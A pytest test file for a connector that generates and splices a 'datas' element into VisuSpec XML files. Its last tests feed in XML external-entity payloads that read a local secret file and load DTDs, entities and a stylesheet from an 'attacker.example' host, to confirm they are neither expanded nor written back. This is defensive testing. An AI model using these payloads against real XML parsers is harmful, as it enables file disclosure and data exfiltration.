"""The VisuSpec `datas` element: which datasets are written, their rows,
fields and file, the identifiers, and the splice into a VisuSpec file."""

import logging
import os
import stat

import pandas as pd
import pytest
from kedro.io import DataCatalog, MemoryDataset
from lxml import etree

from vantorel.connectors import CacheProxy, OrvoConnector
from vantorel.connectors.orvo import TRANSFORM_TYPE_MAPPING, _map_transform_type
from vantorel.inputforge import create_specifications_xml
from vantorel.metadata import FieldMetadata, Metadata
from vantorel.parser import InputSpec, NodeSpec, OutputPortSpec

from connector_projects import SALES

EXPECTED = """<datas>
  <rawData id="1" name="sales" rows="3">
    <fields>
      <field id="1" name="item" dataType="STRING" unit="" distinctCount="3" fieldMin="0" fieldMax="3"/>
      <field id="2" name="price" dataType="FLOAT" unit="" distinctCount="3" fieldMin="5.0" fieldMax="12.0"/>
    </fields>
    <file location="./vantorel.xml" format="XML"/>
  </rawData>
  <rawData id="3" name="cheap" rows="2">
    <fields>
      <field id="1" name="item" dataType="STRING" unit="" distinctCount="2" fieldMin="0" fieldMax="2"/>
      <field id="2" name="price" dataType="FLOAT" unit="" distinctCount="2" fieldMin="5.0" fieldMax="7.5"/>
    </fields>
    <file location="./vantorel.xml" format="XML"/>
  </rawData>
</datas>
"""


@pytest.fixture
def ran(project, workspace):
    """The project as after a run: the filter node's Parquet output exists."""
    SALES[SALES.price < 10].to_parquet(workspace / "pipeline" / "data" / "cheap.parquet")
    return project


def rows(text):
    return [(r.get("id"), r.get("name"), r.get("rows")) for r in etree.fromstring(text)]


def test_a_project_after_its_run(ran):
    connector = OrvoConnector.from_vantorel(ran)
    assert connector.generate_visuspec_xml() == EXPECTED


def test_cached_statistics_are_used_before_any_load(ran, workspace, caplog):
    Metadata(workspace).store_stats(
        "cheap", [FieldMetadata(id="1", name="n", data_type="INTEGER", distinct_count=7, min_value=2.5)], 42)
    (workspace / "pipeline" / "data" / "cheap.parquet").unlink()  # a load would fail
    connector = OrvoConnector.from_vantorel(ran)
    with caplog.at_level(logging.WARNING, logger="vantorel.connectors.orvo"):
        text = connector.generate_visuspec_xml()
    raw = etree.fromstring(text)[1]
    assert (raw.get("name"), raw.get("rows")) == ("cheap", "42")
    field = raw.find("fields/field")
    assert [field.get(a) for a in ("dataType", "distinctCount", "fieldMin", "fieldMax")] == ["INTEGER", "7", "2.5", "7"]
    assert caplog.records == []


def test_a_failed_load_is_written_with_the_unknown_field(project, caplog):
    with caplog.at_level(logging.WARNING, logger="vantorel.connectors.orvo"):
        text = OrvoConnector.from_vantorel(project).generate_visuspec_xml()
    raw = etree.fromstring(text)[1]
    assert (raw.get("name"), raw.get("rows")) == ("cheap", "0")
    assert [dict(f.attrib) for f in raw.find("fields")] == [
        {"id": "1", "name": "unknown", "dataType": "STRING", "unit": "", "distinctCount": "0", "fieldMin": "0",
         "fieldMax": "0"}]
    [record] = [r for r in caplog.records if r.name == "vantorel.connectors.orvo"]
    assert record.levelname == "WARNING"
    assert record.getMessage().startswith("Failed to load cheap for metadata extraction: ")


def test_allow_list_and_visibility(ran, workspace):
    SALES.to_parquet(workspace / "pipeline" / "data" / "inputs" / "extra.parquet")
    spec = ran.spec
    spec.inputs.append(InputSpec(id="5", label="hidden", location="hidden.csv", visibility=False))
    connector = OrvoConnector.from_vantorel(ran)
    assert connector.generate_visuspec_xml(allow_list=[]) == "<datas/>\n"
    # A hidden spec dataset stays out even when the list names it, also as a catalog name.
    assert rows(connector.generate_visuspec_xml(allow_list=["hidden", "cheap"])) == [("3", "cheap", "2")]
    # No filter: spec datasets first, then catalog-only names numbered past the spec IDs.
    everything = rows(connector.generate_visuspec_xml(allow_list=None))
    assert everything[:2] == [("1", "sales", "3"), ("3", "cheap", "2")]
    # A Parquet file that is none of the project's datasets is not listed.
    assert everything[2:] == []


def test_catalog_only_datasets_are_numbered_after_the_written_ids():
    catalog = DataCatalog({name: MemoryDataset(SALES) for name in ("a", "b", "c")})
    assert rows(OrvoConnector(catalog).generate_visuspec_xml()) == [("1", "a", "3"), ("2", "b", "3"), ("3", "c", "3")]


class ListingTwice:
    def list(self):
        return ["a", "a", "d"]

    def load(self, name):
        return {"payload": 1} if name == "d" else SALES


def test_a_name_listed_twice_is_written_once_and_non_frames_are_raw():
    text = OrvoConnector(ListingTwice()).generate_visuspec_xml()
    assert rows(text) == [("1", "a", "3"), ("2", "d", "1")]
    field = etree.fromstring(text)[1].find("fields/field")
    assert dict(field.attrib) == {"id": "1", "name": "file_content", "dataType": "RAW", "unit": "",
                                  "distinctCount": "1", "fieldMin": "0", "fieldMax": "1"}
    assert etree.fromstring(text)[1].find("file").attrib == {"location": "vantorel.xml", "format": "XML"}


def test_no_project_and_no_listing():
    assert OrvoConnector(object()).generate_visuspec_xml() == "<datas/>\n"


@pytest.fixture
def imaging(project, workspace):
    """Visible MHD and DICOM inputs, with and without cached statistics."""
    spec = project.spec
    spec.inputs += [
        InputSpec(id="10", label="volume", location="scans/volume.mhd", format="mhd", visibility=True),
        InputSpec(id="11", label="series", location="dicom/series", format="DICOM", visibility=True),
        InputSpec(id="12", label="absolute", location="/data/dicom/abs", format="DICOM", visibility=True),
        InputSpec(id="13", label="nowhere", location="", format="DICOM", visibility=True),
    ]
    Metadata(workspace).store_stats("volume", [FieldMetadata(id="1", name="value", data_type="FLOAT")], 64)
    return project


def test_direct_inputs_point_at_their_own_files(imaging, workspace):
    text = OrvoConnector.from_vantorel(imaging).generate_visuspec_xml(allow_list=["volume", "series", "absolute", "nowhere"])
    written = {r.get("name"): r for r in etree.fromstring(text)}
    volume = written["volume"]
    assert volume.get("rows") == "64" and volume.find("fields/field").get("name") == "value"
    assert list(volume.find("file").attrib.items()) == [
        ("format", "MHD"), ("location", str((workspace / "scans/volume.mhd").resolve()))]
    series = written["series"]
    assert series.get("rows") == "0" and len(series.find("fields")) == 0
    assert series.find("file").get("location") == str((workspace / "dicom/series").resolve())
    assert written["absolute"].find("file").get("location") == "/data/dicom/abs"
    assert written["nowhere"].find("file").get("location") == "./vantorel.xml"


def test_without_workspace_the_default_location_has_no_folder(bare_project):
    bare_project.spec.inputs.append(InputSpec(id="1", label="scan", location="scan.mhd", format="MHD", visibility=True))
    catalog = DataCatalog({"memo": MemoryDataset(SALES)})
    catalog.cg = bare_project
    text = OrvoConnector(catalog).generate_visuspec_xml(allow_list=["scan", "memo"])
    written = {r.get("name"): r for r in etree.fromstring(text)}
    assert written["scan"].find("file").get("location") == "scan.mhd"
    assert written["memo"].find("file").get("location") == "vantorel.xml"


def test_non_ascii_names_are_character_references():
    catalog = DataCatalog({"café": MemoryDataset(SALES)})
    assert 'name="caf&#233;"' in OrvoConnector(catalog).generate_visuspec_xml()


# --- the VisuSpec file -------------------------------------------------------------

def test_update_replaces_the_datas_element_atomically(ran, workspace):
    create_specifications_xml(workspace)
    path = workspace / "specifications.xml"
    os.chmod(path, 0o640)
    before = os.stat(path)
    text = OrvoConnector.from_vantorel(ran).update_visuspec_xml(path)
    assert text == EXPECTED
    compact = etree.XMLParser(remove_blank_text=True)
    root = etree.parse(str(path), compact).getroot()
    assert [child.tag for child in root] == [
        "coordinates", "datas", "colorPalettes", "shapePalettes", "channels", "marks", "space"]
    assert etree.tostring(root.find("datas")) == etree.tostring(etree.fromstring(EXPECTED, compact))
    assert path.read_text().startswith("<?xml version='1.0' encoding='UTF-8'?>\n<visuSpec")
    after = os.stat(path)
    assert after.st_ino != before.st_ino and stat.S_IMODE(after.st_mode) == 0o640
    assert sorted(p.name for p in workspace.iterdir() if p.name.startswith(".visuspec")) == []


def test_a_file_without_datas_gets_it_first(workspace, ran):
    path = workspace / "viz.xml"
    path.write_text("<visuSpec><marks/></visuSpec>")
    OrvoConnector.from_vantorel(ran).update_visuspec_xml(str(path), allow_list=["sales"])
    root = etree.parse(str(path)).getroot()
    assert [child.tag for child in root] == ["datas", "marks"] and root[0][0].get("name") == "sales"


def test_no_path_and_missing_file(ran, workspace, caplog):
    connector = OrvoConnector.from_vantorel(ran)
    assert connector.update_visuspec_xml(None) == connector.update_visuspec_xml("") == EXPECTED
    with caplog.at_level(logging.WARNING, logger="vantorel.connectors.orvo"):
        assert connector.update_visuspec_xml(workspace / "absent.xml") == EXPECTED
    assert [r.getMessage() for r in caplog.records] == [f"VisuSpec file does not exist: {workspace / 'absent.xml'}"]
    assert not (workspace / "absent.xml").exists()


def test_a_malformed_file_is_logged_and_left_unchanged(ran, workspace, caplog, capsys):
    path = workspace / "specifications.xml"
    path.write_text("<visuSpec><datas>")
    with caplog.at_level(logging.ERROR, logger="vantorel.connectors.orvo"):
        assert OrvoConnector.from_vantorel(ran).update_visuspec_xml(path) == EXPECTED
    [record] = [r for r in caplog.records if r.name == "vantorel.connectors.orvo"]
    assert record.getMessage().startswith("Failed to update VisuSpec: ")
    assert "Traceback" in capsys.readouterr().err
    assert path.read_text() == "<visuSpec><datas>"


def test_an_element_of_many_attributes_is_kept_and_read_promptly(ran, workspace):
    path = workspace / "specifications.xml"
    many = " ".join(f'a{i}="v"' for i in range(200_000))
    path.write_text(f"<visuSpec {many}><datas/><marks/></visuSpec>")
    OrvoConnector.from_vantorel(ran).update_visuspec_xml(path)
    root = etree.parse(str(path), etree.XMLParser(huge_tree=True)).getroot()
    assert len(root.attrib) == 200_000 and [child.tag for child in root] == ["datas", "marks"]


def test_entities_in_the_file_are_not_expanded(ran, workspace, tmp_path):
    secret = tmp_path / "secret.txt"
    secret.write_text("TOP-SECRET")
    path = workspace / "specifications.xml"
    path.write_text(f'<!DOCTYPE v [<!ENTITY s SYSTEM "file://{secret}">]><visuSpec><coordinates>&s;</coordinates></visuSpec>')
    OrvoConnector.from_vantorel(ran).update_visuspec_xml(path)
    assert "TOP-SECRET" not in path.read_text()


@pytest.mark.parametrize(
    "prolog, body",
    [('<!DOCTYPE visuSpec SYSTEM "http://attacker.example/visuspec.dtd">', "ABC"),
     ('<!DOCTYPE visuSpec PUBLIC "-//X//DTD V//EN" "http://attacker.example/v.dtd" [<!ENTITY t "T">]>', "A&t;BC"),
     ('<!DOCTYPE visuSpec [<!ENTITY s SYSTEM "http://attacker.example/leak">]>\n'
      '<?xml-stylesheet type="text/xsl" href="http://attacker.example/x.xsl"?>', "A&s;B&s;C")],
    ids=["external DTD", "public DTD with an internal subset", "entities and a stylesheet"],
)
def test_a_hostile_doctype_is_not_written_back(ran, workspace, prolog, body):
    path = workspace / "specifications.xml"
    path.write_text(f'<?xml version="1.0"?>\n{prolog}\n<visuSpec><coordinates>{body}</coordinates><marks/></visuSpec>\n')
    OrvoConnector.from_vantorel(ran).update_visuspec_xml(path)
    written = path.read_text()
    assert "DOCTYPE" not in written and "attacker.example" not in written and "&" not in written
    # Well-formed on its own: a plain parser reads it, with no entity left undeclared.
    root = etree.fromstring(written.encode())
    assert [child.tag for child in root] == ["datas", "coordinates", "marks"]
    assert root.find("coordinates").text == "ABC" and len(root.find("datas")) > 0


@pytest.mark.parametrize(
    "word, expected",
    [(None, "UNDEFINED"), ("", "UNDEFINED"), ("  add ", "ADD"), ("AGGREGATE_COUNT", "COUNT"), ("count", "COUNT"),
     ("extract_points", "EXTRACT_POINTS"), ("Extract_Cells", "EXTRACT_CELLS"), ("filter", "UNKNOWN")],
)
def test_map_transform_type(word, expected):
    assert _map_transform_type(word) == expected


def test_the_mapping_table():
    assert TRANSFORM_TYPE_MAPPING == {"add": "ADD", "count": "COUNT", "aggregate_count": "COUNT",
                                      "extract_points": "EXTRACT_POINTS", "extract_cells": "EXTRACT_CELLS"}


def test_values_that_are_not_text_raise(bare_project):
    catalog = DataCatalog({"m": MemoryDataset(SALES)})
    bare_project.spec.nodes.append(NodeSpec(id="1", label="x", type="t", input_ports=[],
                                            output_ports=[OutputPortSpec(id="2", name="r", type="DATAFRAME", visibility=True)]))
    catalog.cg = bare_project
    bare_project.spec.get_name = lambda id: 7
    with pytest.raises(TypeError):
        OrvoConnector(catalog).generate_visuspec_xml()


def test_module_names_in_load_order():
    import vantorel.connectors.orvo as orvo

    assert [n for n in vars(orvo) if not n.startswith("__")] == [
        "logging", "Path", "Any", "Dict", "List", "Optional", "Union", "TYPE_CHECKING", "etree", "pd",
        "DataCatalog", "MetadataExtractor", "FieldMetadata", "logger", "TRANSFORM_TYPE_MAPPING",
        "_map_transform_type", "CacheProxy", "OrvoConnector",
    ]
    assert orvo.logger.name == "vantorel.connectors.orvo"
    assert [n for n in vars(OrvoConnector) if not n.startswith("__") or n == "__init__"] == [
        "__init__", "from_vantorel", "_compute_allow_list", "generate_visuspec_xml", "update_visuspec_xml"]
    assert isinstance(vars(OrvoConnector)["from_vantorel"], classmethod)
